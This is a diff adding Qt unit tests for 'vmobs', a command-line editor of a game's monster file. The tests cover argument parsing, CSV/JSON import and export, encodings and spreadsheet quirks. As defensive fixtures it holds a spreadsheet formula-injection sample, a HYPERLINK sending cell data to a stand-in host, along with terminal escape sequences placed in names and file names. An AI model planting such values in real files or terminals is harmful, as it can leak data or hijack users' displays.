@@ -397,7 +397,7 @@ private slots:
         QTest::newRow("unknown format") << QStringList{"export", "--format", "xml"} << "--format: xml not in {csv,json}";
         QTest::newRow("unknown encoding") << QStringList{"import", "--encoding", "latin1", "-"} << "--encoding: latin1 not in";
         QTest::newRow("import without a file") << QStringList{"import"} << "FILE is required";
-        QTest::newRow("diff with one file") << QStringList{"diff", "a"} << "A B: At least 2 required but received 1";
+        QTest::newRow("diff with one file") << QStringList{"diff", "a"} << "B is required";
         QTest::newRow("show 0") << QStringList{"show", "0"} << "show needs a monster number from 1 to 131, not '0'";
         QTest::newRow("show 132") << QStringList{"show", "132"} << "from 1 to 131, not '132'";
         QTest::newRow("show x") << QStringList{"show", "x"} << "not 'x'";
@@ -416,6 +416,58 @@ private slots:
         QVERIFY2(result.err.contains(message.toUtf8()), result.err);
         QCOMPARE(result.out, QByteArray());
         QVERIFY(game.Entries().isEmpty());
+    }
+
+    void argumentLists_data()
+    {
+        QTest::addColumn<QStringList>("arguments");
+        QTest::addColumn<int>("exitCode");
+        QTest::addColumn<QString>("firstLine");  // of standard error; empty: none
+        const QString noCommand = "vmobs: no command given before \"--\" (the command comes first: vmobs show -- N)";
+        QTest::newRow("-- first") << QStringList{"--", "show", "1"} << 2 << noCommand;
+        QTest::newRow("-- alone") << QStringList{"--"} << 2 << noCommand;
+        QTest::newRow("-- twice") << QStringList{"--", "--"} << 2 << noCommand;
+        QTest::newRow("-- after --version") << QStringList{"--version", "--"} << 2 << noCommand;
+        QTest::newRow("-- after the command") << QStringList{"show", "--", "1"} << 0 << QString();
+        QTest::newRow("-- last") << QStringList{"show", "1", "--"} << 0 << QString();
+        QTest::newRow("-- before a negative number") << QStringList{"show", "--", "-1"} << 2
+                                                     << "vmobs: show needs a monster number from 1 to 131, not '-1'";
+        QTest::newRow("check --") << QStringList{"check", "--"} << 0 << QString();
+        QTest::newRow("check -- x") << QStringList{"check", "--", "x"} << 2 << "vmobs: The following argument was not expected: x";
+        QTest::newRow("diff -- A B") << QStringList{"diff", "--", "vmobs.dat", "vmobs.dat"} << 0 << QString();
+        QTest::newRow("diff A -- B") << QStringList{"diff", "vmobs.dat", "--", "vmobs.dat"} << 0 << QString();
+        QTest::newRow("diff -- A") << QStringList{"diff", "--", "vmobs.dat"} << 2 << "vmobs: B is required";
+        QTest::newRow("export -- x") << QStringList{"export", "--", "x"} << 2 << "vmobs: The following argument was not expected: x";
+        QTest::newRow("-f -- takes -- for the name") << QStringList{"-f", "--", "check"} << 2 << "vmobs: --: File not found";
+        QTest::newRow("--file= empty") << QStringList{"--file=", "check"} << 2 << "vmobs: --file needs a file name";
+        QTest::newRow("--file= empty, the command twice") << QStringList{"--file=", "check", "check"} << 2 << "vmobs: --file needs a file name";
+        QTest::newRow("-f= empty") << QStringList{"-f=", "check"} << 2 << "vmobs: --file needs a file name";
+        QTest::newRow("--file \"\"") << QStringList{"--file", "", "check"} << 2 << "vmobs: --file needs a file name";
+        QTest::newRow("--output= empty") << QStringList{"export", "--output="} << 2 << "vmobs: --output needs a file name";
+        QTest::newRow("--format JSON") << QStringList{"export", "--format", "JSON", "-o", "-"} << 0 << QString();
+        QTest::newRow("--colour=ALWAYS") << QStringList{"show", "--colour=ALWAYS", "1"} << 0 << QString();
+        QTest::newRow("--separator Comma, --encoding UTF-8") << QStringList{"import", "--separator", "Comma", "--encoding", "UTF-8", "--dry-run", "-"} << 0 << QString();
+        QTest::newRow("an escape in an unknown command") << QStringList{"ex\x1b]0;T\x07"} << 2
+                                                         << "vmobs: The following argument was not expected: ex\\x1b]0;T\\x07";
+        QTest::newRow("a line break in an unknown option") << QStringList{"check", "--a\nb"} << 2
+                                                           << "vmobs: The following argument was not expected: --a\\x0ab";
+    }
+    // No argument list crashes vmobs: each is done, or one line names the
+    // problem with status 2.
+    void argumentLists()
+    {
+        QFETCH(QStringList, arguments);
+        QFETCH(int, exitCode);
+        QFETCH(QString, firstLine);
+        Game game;
+        game.Write(StockFile());
+        const Outcome result = game.Run(arguments, "number,gold\n1,5\n");
+        QCOMPARE(result.exitCode, exitCode);
+        const QList<QByteArray> lines = result.err.split('\n');
+        QCOMPARE(QString::fromUtf8(lines.value(0)), firstLine);
+        if (exitCode == 2 && !firstLine.endsWith("File not found") && !firstLine.contains("show needs"))
+            QCOMPARE(lines.mid(1), QList<QByteArray>({"Try 'vmobs --help' for more information.", ""}));
+        QVERIFY(game.Read() == StockFile());
     }
 
     // An export never lands on the monster file, whatever name reaches it.
@@ -487,14 +539,22 @@ private slots:
             << "vmobs: sheet.csv: line 2: record 12, name: the text is not valid UTF-8 (for a file in Windows-1252, as some spreadsheets write it, give --encoding windows-1252)\n"
                "vmobs: sheet.csv: line 3: record 13, death: the text is not valid UTF-8"
             << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}};
-        QTest::newRow("spreadsheet CSV: BOM, CRLF, semicolons, all quoted, Windows-1252, Number")
-            << "$V import --encoding windows-1252 sheet.csv" << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}}
-            << 0 << QString() << QByteArray("vmobs.dat: 6 fields of 2 monsters changed")
-            << Files{{"vmobs.dat", fromSheet}, {"sheet.csv", sheet}};
+        // A UTF-8 byte order mark says UTF-8, whatever --encoding says.
+        QTest::newRow("spreadsheet CSV: a UTF-8 BOM, yet Windows-1252 said") << "$V import --encoding windows-1252 sheet.csv"
+            << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}} << 1
+            << "vmobs: sheet.csv: line 1: the input begins with a UTF-8 byte order mark, so it is UTF-8, not Windows-1252 "
+               "(leave out --encoding windows-1252)\nvmobs: nothing written: vmobs.dat is as it was\n"
+            << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}};
+        const QByteArray sheet1252 = sheet.mid(3);
+        QTest::newRow("spreadsheet CSV: CRLF, semicolons, all quoted, Windows-1252, Number")
+            << "$V import --encoding windows-1252 sheet.csv" << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}}
+            << 0 << "vmobs: warning: sheet.csv: line 2: record 12, death: \"The grey wolf howls its last into the wind.\" becomes empty\n"
+            << QByteArray("vmobs.dat: 6 fields of 2 monsters changed")
+            << Files{{"vmobs.dat", fromSheet}, {"sheet.csv", sheet1252}};
         QTest::newRow("spreadsheet CSV, dry run") << "$V import --dry-run --encoding=windows-1252 sheet.csv" << QByteArray()
-            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}} << 0 << QString()
+            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}} << 0 << "vmobs: warning: sheet.csv: line 2: record 12, death: "
             << QByteArray("record 13, gold: 80 -> 12\nrecord 13, death: \"The goblin scout")
-            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}};
+            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}};
         QTest::newRow("tab-separated") << "$V import -" << QByteArray("NUMBER\tGold\n1\t5\n") << justStock << 0 << QString()
             << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold5}};
         QTest::newRow("separator given") << "$V import --separator semicolon -" << QByteArray("number,gold\n1,5\n")
@@ -589,6 +649,157 @@ private slots:
             << Files{{"vmobs.dat", stock.left(1031)}, {"s.csv", rows}} << 0 << QString() << QByteArray("1 field of 1 monster changed")
             << Files{{"vmobs.dat", [&] { QByteArray b(FileSize, '\0'); b.replace(0, 1031, stock.left(1031)); PutInt(b, At(1, GoldAt), 5); return b; }()},
                      {"s.csv", rows}};
+
+        // What spreadsheets and pandas do to texts is said, and --strict refuses it.
+        const QByteArray missingNames = StockWith([](QByteArray& b) {
+            PutText(b, At(1, NameAt), "NA");
+            PutText(b, At(2, NameAt), "null");
+            PutText(b, At(3, NameAt), "#N/A");
+            PutText(b, At(4, NameAt), "nan");
+        });
+        QByteArray emptied = missingNames;  // the old names stay in the slack, as the editor leaves them
+        for (int n = 1; n <= 4; ++n)
+            emptied[At(n, NameAt)] = 0;
+        const QByteArray pandas = Fixture("pandas-defaults.csv");
+        const QString pandasWarnings =
+            "vmobs: warning: pandas.csv: line 2: record 1, name: \"NA\" becomes empty (pandas reads it as a missing value and writes it back empty, unless read with keep_default_na=False)\n"
+            "vmobs: warning: pandas.csv: line 3: record 2, name: \"null\" becomes empty (pandas";
+        QTest::newRow("pandas defaults: emptied names warned of") << "$V import pandas.csv" << QByteArray()
+            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 0 << pandasWarnings
+            << QByteArray("vmobs.dat: 4 fields of 4 monsters changed") << Files{{"vmobs.dat", emptied}, {"pandas.csv", pandas}};
+        QTest::newRow("pandas defaults, dry run: the same warnings") << "$V import --dry-run pandas.csv" << QByteArray()
+            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 0 << pandasWarnings
+            << QByteArray("record 4, name: \"nan\" -> \"\"\nvmobs.dat: dry run: 4 fields of 4 monsters would change")
+            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}};
+        QTest::newRow("pandas defaults, --strict: refused") << "$V import --strict pandas.csv 2>&1 | tail -n 2 >&2; exit ${PIPESTATUS[0]}"
+            << QByteArray() << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 1
+            << "vmobs: pandas.csv: line 5: record 4, name: \"nan\" becomes empty (pandas reads it as a missing value and writes it back empty, unless read with keep_default_na=False)\n"
+               "vmobs: nothing written: vmobs.dat is as it was\n"
+            << QByteArray() << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}};
+        const QByteArray numberLike = StockWith([](QByteArray& b) {
+            PutText(b, At(1, NameAt), "007");
+            PutText(b, At(2, NameAt), "1e5");
+            PutText(b, At(3, NameAt), "1/2");
+            PutText(b, At(4, NameAt), "12%");
+            PutText(b, At(5, NameAt), "1234567890123456789");
+        });
+        const QByteArray calcRows = "number,name\n1,7\n2,100000\n3,01/02/27\n4,0.12\n5,1.23456789012346E+018\n6,Road Bandit\n";
+        QByteArray calcApplied = numberLike;  // the old texts stay in the slack
+        [](QByteArray& b) {
+            PutText(b, At(1, NameAt), "7");
+            PutText(b, At(2, NameAt), "100000");
+            PutText(b, At(3, NameAt), "01/02/27");
+            PutText(b, At(4, NameAt), "0.12");
+            PutText(b, At(5, NameAt), "1.23456789012346E+018");
+        }(calcApplied);
+        QTest::newRow("spreadsheet changes warned of") << "$V import calc.csv" << QByteArray()
+            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}} << 0
+            << "vmobs: warning: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost, as a spreadsheet does (keep the text columns as text)\n"
+               "vmobs: warning: calc.csv: line 3: record 2, name: \"1e5\" -> \"100000\": a number re-formatted, as a spreadsheet does (keep the text columns as text)\n"
+               "vmobs: warning: calc.csv: line 4: record 3, name: \"1/2\" -> \"01/02/27\": a date made of it, as a spreadsheet does (keep the text columns as text)\n"
+               "vmobs: warning: calc.csv: line 5: record 4, name: \"12%\" -> \"0.12\": a percentage made a number, as a spreadsheet does (keep the text columns as text)\n"
+               "vmobs: warning: calc.csv: line 6: record 5, name: \"1234567890123456789\" -> \"1.23456789012346E+018\": a number re-formatted,"
+            << QByteArray("5 fields of 5 monsters changed") << Files{{"vmobs.dat", calcApplied}, {"calc.csv", calcRows}};
+        QTest::newRow("spreadsheet changes, --strict") << "$V import --strict calc.csv" << QByteArray()
+            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}} << 1
+            << "vmobs: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost" << QByteArray()
+            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}};
+        const QByteArray emptyName = StockWith([](QByteArray& b) { PutText(b, At(9, NameAt), ""); });
+        QTest::newRow("check --strict: an empty name") << "$V check --strict" << QByteArray() << Files{{"vmobs.dat", emptyName}}
+            << 1 << QString() << QByteArray("vmobs.dat: record 9, name: warning: the name is empty\nvmobs.dat: 0 errors, 1 warning\n")
+            << Files{{"vmobs.dat", emptyName}};
+
+        // Texts that a spreadsheet would run as formulas: written with a '
+        // before them, and read back exactly.
+        const QByteArray formulas = StockWith([](QByteArray& b) {
+            PutText(b, At(1, NameAt), "=HYPERLINK(\"http://x/?x=\"&A1,\"Click\")");
+            PutText(b, At(2, NameAt), "+1");
+            PutText(b, At(3, NameAt), "-2");
+            PutText(b, At(4, NameAt), "@SUM(A1)");
+            PutText(b, At(5, NameAt), "'quoted");
+            PutText(b, At(6, WeaponAt), "a=b");
+        });
+        QTest::newRow("formulas exported with a '") << "$V export | head -n 7" << QByteArray() << Files{{"vmobs.dat", formulas}}
+            << 0 << QString()
+            << QByteArray("1,1,\"'=HYPERLINK(\"\"http://x/?x=\"\"&A1,\"\"Click\"\")\",9,2,Yellow Teeth,6,56,The sewer rat squeals once and lies still.\r\n"
+                          "2,1,'+1,4,2,Sticky Fangs,4,14,The cellar spider curls up its legs and dies.\r\n"
+                          "3,1,'-2,3,1,Slimy Tongue,3,7,The mud toad bursts with a wet croak.\r\n"
+                          "4,1,'@SUM(A1),4,2,Bent Knife,3,42,The pickpocket drops your own purse as he falls.\r\n"
+                          "5,1,''quoted,4,3,Flea-bitten Jaws,5,44,The mangy cur yelps and crawls off to die.\r\n"
+                          "6,1,Road Bandit,12,8,a=b,12,228,")
+            << Files{{"vmobs.dat", formulas}};
+        QTest::newRow("formulas: export and import back") << "$V export -o t.csv && $V import t.csv && rm t.csv" << QByteArray()
+            << Files{{"vmobs.dat", formulas}} << 0 << QString() << QByteArray("vmobs.dat: nothing to change")
+            << Files{{"vmobs.dat", formulas}};
+        QTest::newRow("formulas: --raw both ways") << "$V export --raw -o t.csv && grep -c \"^2,1,+1,\" t.csv && $V import --raw t.csv && rm t.csv"
+            << QByteArray() << Files{{"vmobs.dat", formulas}} << 0 << QString() << QByteArray("1\nvmobs.dat: nothing to change")
+            << Files{{"vmobs.dat", formulas}};
+        QTest::newRow("formulas named by check") << "$V check" << QByteArray() << Files{{"vmobs.dat", formulas}} << 0 << QString()
+            << QByteArray("vmobs.dat: record 1, name: warning: the text begins with \"=\", which a spreadsheet takes for the start of a formula (export writes it with a ' before it)\n"
+                          "vmobs.dat: record 2, name: warning: the text begins with \"+\"")
+            << Files{{"vmobs.dat", formulas}};
+        const QByteArray quotedName = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "Rat"); });
+        QTest::newRow("a leading ' is the text marker on import, said when export would not have written it")
+            << "$V import -" << QByteArray("number,name\n1,'Rat\n") << justStock << 0
+            << "vmobs: warning: standard input: line 2: record 1, name: the ' before \"Rat\" is read as the spreadsheet escape of export and left out (a text that begins with ' is written with two; --raw reads cells as they are)\n"
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quotedName}};
+
+        // Control characters: refused on import, warned of and escaped on the way out.
+        const QByteArray escaped = StockWith([](QByteArray& b) { PutText(b, At(2, NameAt), "a\x1b]0;T\x07\x81\x8d\x7f"); });
+        QTest::newRow("import of an escape: refused") << "$V import -" << QByteArray("number,name\n2,\"a\x1b[2Jb\"\n") << justStock
+            << 1 << "vmobs: standard input: line 2: record 2, name: the control character 0x1B (ESC) at character 2; the game's texts are one line of printable characters (--force takes it all the same)\n"
+            << QByteArray() << justStock;
+        QTest::newRow("import of a bell from JSON: refused") << "$V import -" << QByteArray("[{\"number\": 2, \"weapon\": \"\\u0007\"}]")
+            << justStock << 1 << "vmobs: standard input: line 1: record 2, weapon: the control character 0x07 (BEL) at character 1"
+            << QByteArray() << justStock;
+        QTest::newRow("import of control characters, --force") << "$V import --force --format json -"
+            << QByteArray("[{\"number\": 2, \"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"}]") << justStock << 0 << QString()
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", escaped}};
+        const QString controlWarning = "vmobs: warning: vmobs.dat: control characters (which the game would send to its callers' terminals) in the texts of record 2; vmobs check lists them\n";
+        QTest::newRow("export of control characters: refused") << "$V export" << QByteArray() << Files{{"vmobs.dat", escaped}}
+            << 1 << controlWarning + "vmobs: nothing exported" << QByteArray() << Files{{"vmobs.dat", escaped}};
+        QTest::newRow("export --force to JSON: C0, DEL and C1 escaped") << "$V export --force --format json" << QByteArray()
+            << Files{{"vmobs.dat", escaped}} << 0 << controlWarning
+            << QByteArray("\"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"") << Files{{"vmobs.dat", escaped}};
+        QTest::newRow("check names the control character") << "$V check" << QByteArray() << Files{{"vmobs.dat", escaped}} << 1
+            << QString() << QByteArray("vmobs.dat: record 2, name: error: the control character 0x1B at character 2, which the game would send to its callers' terminals\n")
+            << Files{{"vmobs.dat", escaped}};
+        QTest::newRow("a file name with an escape and a line break") << "$V -f $'no\\e]0;TITLE\\a\\n.dat' check" << QByteArray()
+            << Files{} << 2 << "vmobs: no\\x1b]0;TITLE\\x07\\x0a.dat: File not found\n" << QByteArray() << Files{};
+
+        // Encodings: said by the byte order mark, never guessed wrong.
+        const QByteArray gold7 = StockWith([](QByteArray& b) { PutInt(b, At(1, GoldAt), 7); });
+        const QByteArray utf16le("\xFF\xFEn\0u\0m\0b\0e\0r\0\t\0g\0o\0l\0d\0\r\0\n\0" "1\0\t\0" "7\0\r\0\n\0", 2 + 2 * 17);
+        QTest::newRow("UTF-16 with BOM (Excel's Unicode text)") << "$V import -" << utf16le << justStock << 0 << QString()
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold7}};
+        const QByteArray utf16be("\xFE\xFF\0n\0u\0m\0b\0e\0r\0,\0g\0o\0l\0d\0\n\0" "1\0,\0" "7", 2 + 2 * 15);
+        QTest::newRow("UTF-16 big-endian") << "$V import -" << utf16be << justStock << 0 << QString()
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold7}};
+        QTest::newRow("UTF-16 with --encoding windows-1252") << "$V import --encoding windows-1252 -" << utf16le << justStock << 1
+            << "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 little-endian, so it is UTF-16, not Windows-1252 (leave out --encoding windows-1252)\n"
+            << QByteArray() << justStock;
+        QTest::newRow("UTF-16 cut short") << "$V import -" << utf16le.left(7) << justStock << 1
+            << "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 little-endian, but is not valid UTF-16\n"
+            << QByteArray() << justStock;
+        const QByteArray mojibake = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "Caf\xC3\xA9"); });
+        QTest::newRow("UTF-8 read as Windows-1252: warned of") << "$V import --encoding windows-1252 -"
+            << QByteArray("number,name\n1,Caf\xC3\xA9\n") << justStock << 0
+            << "vmobs: warning: standard input: line 2: record 1, name: the text reads as \"Caf\u00C3\u00A9\" in Windows-1252, but the file is valid UTF-8, where it would be \"Caf\u00E9\" (for a UTF-8 file, leave out --encoding windows-1252)\n"
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", mojibake}};
+
+        // Tab files as Miller and pandas write them: a quote is a character.
+        const QByteArray quoteName = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "the \"Big\" one"); });
+        const QByteArray tsv = "number\tname\n1\tthe \"Big\" one\n";
+        QTest::newRow("TSV with a quote, --separator tab") << "$V import --separator tab -" << tsv << justStock << 0 << QString()
+            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quoteName}};
+        QTest::newRow("TSV with a quote, by its name") << "$V import m.tsv" << QByteArray() << Files{{"vmobs.dat", stock}, {"m.tsv", tsv}}
+            << 0 << QString() << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quoteName}, {"m.tsv", tsv}};
+        QTest::newRow("TSV with a quote, told by its header") << "$V import -" << tsv << justStock << 1
+            << "vmobs: standard input: line 2: malformed CSV: a quote inside a field that does not begin with one (a tab-separated file without CSV quoting, as Miller and pandas write one, reads with --separator tab or under a name ending in .tsv)\n"
+            << QByteArray() << justStock;
+        QTest::newRow("NDJSON: the jq -s hint") << "$V export --format json | jq -c '.[]' | $V import -" << QByteArray() << justStock << 1
+            << "vmobs: standard input: line 1: the JSON is not an array of objects (for one object a line, as jq -c writes it, make one array of them first: jq -s . FILE)\n"
+            << QByteArray() << justStock;
     }
     // Each command line with its input: its exit status, the start of what it
     // says on standard error, and every file of the directory afterwards, byte
@@ -824,6 +1035,16 @@ private slots:
             result = game.Run(arguments, {}, environment);
         }
         QCOMPARE(result.exitCode, 0);
+        // The escape in the name is warned of, on standard error (which
+        // script mixes into the terminal's output).
+        const QByteArray warning = "vmobs: warning: vmobs.dat: control characters (which the game would send to its "
+                                   "callers' terminals) in the texts of record 12; vmobs check lists them\n";
+        if (terminal) {
+            QVERIFY2(result.out.startsWith(warning), result.out.constData());
+            result.out.remove(0, warning.size());
+        } else {
+            QCOMPARE(result.err, warning);
+        }
         const QList<QByteArray> lines = result.out.split('\n');
         QCOMPARE(lines.value(0), QByteArray("Monster 12 of 131, level 2"));
         QCOMPARE(lines.value(5), QByteArray("  Strength:     10"));
@@ -836,6 +1057,22 @@ private slots:
             QCOMPARE(lines.value(4), QByteArray("  Weapon:       Hungry Fangs"));
             QVERIFY(!result.out.contains('\x1b'));
         }
+    }
+
+    // A dry run writes nothing, so it does not wait for the writer lock.
+    void dryRunTakesNoLock()
+    {
+        Game game;
+        game.Write(StockFile());
+        game.Write("number,gold\r\n1,77\r\n", "rows.csv");
+        const WriterLock lock(game.Path().toStdString());
+        QElapsedTimer clock;
+        clock.start();
+        const Outcome result = game.Run({"import", "--dry-run", "rows.csv"});
+        QVERIFY2(result.exitCode == 0, result.err.constData());
+        QCOMPARE(result.out, QByteArray("record 1, gold: 56 -> 77\nvmobs.dat: dry run: 1 field of 1 monster would change; nothing written\n"));
+        QVERIFY2(clock.elapsed() < 2500, qPrintable(QString::number(clock.elapsed())));
+        QVERIFY(game.Read() == StockFile());
     }
 
     // Each import changes a field of its own; without one writer at a time,
